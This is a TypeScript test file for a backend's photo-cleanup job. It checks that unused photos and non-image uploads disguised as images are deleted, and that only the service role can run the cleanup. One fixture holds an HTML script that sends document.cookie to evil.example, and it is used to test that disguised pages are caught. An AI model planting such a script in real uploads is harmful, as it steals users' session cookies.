// The hourly photo cleanup on both databases, as the local backend runs it (the hosted scheduler calls the same
// function): photos no listing has used for a day go, bytes and all; so do recent uploads whose bytes are not the
// image their type says; photos of listings, and fresh ones, stay.
import { randomBytes } from "node:crypto";
import { readdirSync } from "node:fs";
import { join } from "node:path";
import type { SupabaseClient } from "@supabase/supabase-js";
import { afterAll, beforeAll, describe, expect, inject, it } from "vitest";
import type { RunningBackend } from "../index.ts";
import { client, phoneSignIn, repoDir, startFixture, uniquePhone, type Started } from "./support.ts";

const BUCKET = "listing-photos";
const stem = () => randomBytes(16).toString("hex");
const webp = (size: number) => {
  const bytes = new Uint8Array(size).fill(7);
  bytes.set([0x52, 0x49, 0x46, 0x46, 0, 0, 0, 0, 0x57, 0x45, 0x42, 0x50]);
  return bytes;
};
const jpeg = (size: number) => {
  const bytes = new Uint8Array(size).fill(9);
  bytes.set([0xff, 0xd8, 0xff, 0xe0]);
  return bytes;
};
const html = new TextEncoder().encode("<!doctype html><script>fetch('https://evil.example/'+document.cookie)</script>");

describe.each(["pglite", "postgres"] as const)("the photo cleanup on %s", (kind) => {
  let started: Started;
  let b: RunningBackend;
  let seller: { sb: SupabaseClient; id: string; phone: string };

  beforeAll(async () => {
    started = await startFixture(kind, inject("pgUrl"), { projectDir: repoDir, photoCleanupEveryMs: 0 });
    b = started.backend;
    seller = await phoneSignIn(b, uniquePhone(), "বিক্রেতা");
    await client(b, b.secretKey).from("user_wallet").update({ quota_balance: 5 }).eq("user_id", seller.id);
  });
  afterAll(async () => {
    await started?.cleanup();
  });

  async function upload(name: string, bytes: Uint8Array, type: string): Promise<void> {
    const { error } = await seller.sb.storage.from(BUCKET).upload(name, new Blob([bytes as Uint8Array<ArrayBuffer>], { type }));
    if (error) throw new Error(`upload of ${name} failed: ${error.message}`);
  }
  /** Both sizes of a photo, uploaded by the seller; its stem. */
  async function photo(ext: "webp" | "jpg" = "webp"): Promise<string> {
    const s = stem();
    const [make, type] = ext === "webp" ? [webp, "image/webp"] : [jpeg, "image/jpeg"];
    await upload(`${s}-1280.${ext}`, make(2000), type);
    await upload(`${s}-320.${ext}`, make(500), type);
    return s;
  }
  const age = (names: string[], interval: string) =>
    b.database.query(
      `update storage.objects set created_at = now() - $2::interval where bucket_id = '${BUCKET}' and name in (select jsonb_array_elements_text($1::jsonb))`,
      [JSON.stringify(names), interval],
    );
  const status = async (name: string) => (await fetch(`${b.url}/storage/v1/object/public/${BUCKET}/${name}`)).status;
  const run = (token: string) =>
    fetch(`${b.url}/functions/v1/photo-cleanup`, { method: "POST", headers: { apikey: b.publishableKey, Authorization: `Bearer ${token}`, "Content-Type": "application/json" }, body: "{}" });

  it("removes the unused and the pages in disguise, keeps the rest, and runs for the service role alone", async () => {
    const used = await photo();
    const usedJpeg = await photo("jpg");
    const unused = await photo();
    const fresh = await photo();
    const disguised = stem();
    await upload(`${disguised}-1280.webp`, html, "image/webp");
    const published = await seller.sb.rpc("publish_listing", {
      images: [`/storage/v1/object/public/${BUCKET}/${used}-1280.webp`, `/storage/v1/object/public/${BUCKET}/${usedJpeg}-1280.jpg`],
      length_inch: 60, girth_inch: 70, estimated_weight_kg: 445, estimated_meat_min_kg: 245, estimated_meat_max_kg: 289,
      breed: "দেশি", age: 2, asking_price: 90000, district: "ঢাকা", address: "সাভার", phone_number: seller.phone,
    });
    expect(published).toMatchObject({ data: true, error: null });
    const both = (s: string, ext = "webp") => [`${s}-1280.${ext}`, `${s}-320.${ext}`];
    await age([...both(used), ...both(usedJpeg, "jpg"), ...both(unused)], "25 hours");
    await age(both(fresh), "23 hours");
    const files = () => readdirSync(join(started.dataDir, "storage")).length;
    const before = files();

    for (const token of [b.anonKey, b.publishableKey, (await seller.sb.auth.getSession()).data.session!.access_token]) {
      const refused = await run(token);
      expect([refused.status, ((await refused.json()) as { code: string }).code]).toEqual([401, "not_allowed"]);
    }
    expect(files()).toBe(before);

    const res = await run(b.serviceRoleKey);
    expect(res.status).toBe(200);
    expect(await res.json()).toEqual({ removed_unused: 2, removed_not_images: 1 });
    for (const name of [...both(unused), `${disguised}-1280.webp`]) expect([name, await status(name)]).toEqual([name, 400]);
    for (const name of [...both(used), ...both(usedJpeg, "jpg"), ...both(fresh)]) expect([name, await status(name)]).toEqual([name, 200]);
    expect(files()).toBe(before - 3);
  });
});

describe("the local backend's own schedule", () => {
  let started: Started;
  afterAll(async () => {
    await started?.cleanup();
  });

  it("runs the cleanup by itself", async () => {
    started = await startFixture("pglite", inject("pgUrl"), { projectDir: repoDir, photoCleanupEveryMs: 300 });
    const b = started.backend;
    const seller = await phoneSignIn(b, uniquePhone(), "বিক্রেতা");
    const name = `${stem()}-1280.webp`;
    expect((await seller.sb.storage.from(BUCKET).upload(name, new Blob([webp(100)], { type: "image/webp" }))).error).toBeNull();
    await b.database.query(`update storage.objects set created_at = now() - interval '2 days' where name = $1`, [name]);
    // A busy machine may take a few runs' time before one gets through.
    await expect.poll(async () => (await fetch(`${b.url}/storage/v1/object/public/${BUCKET}/${name}`)).status, { timeout: 40_000 }).toBe(400);
  }, 60_000);
});
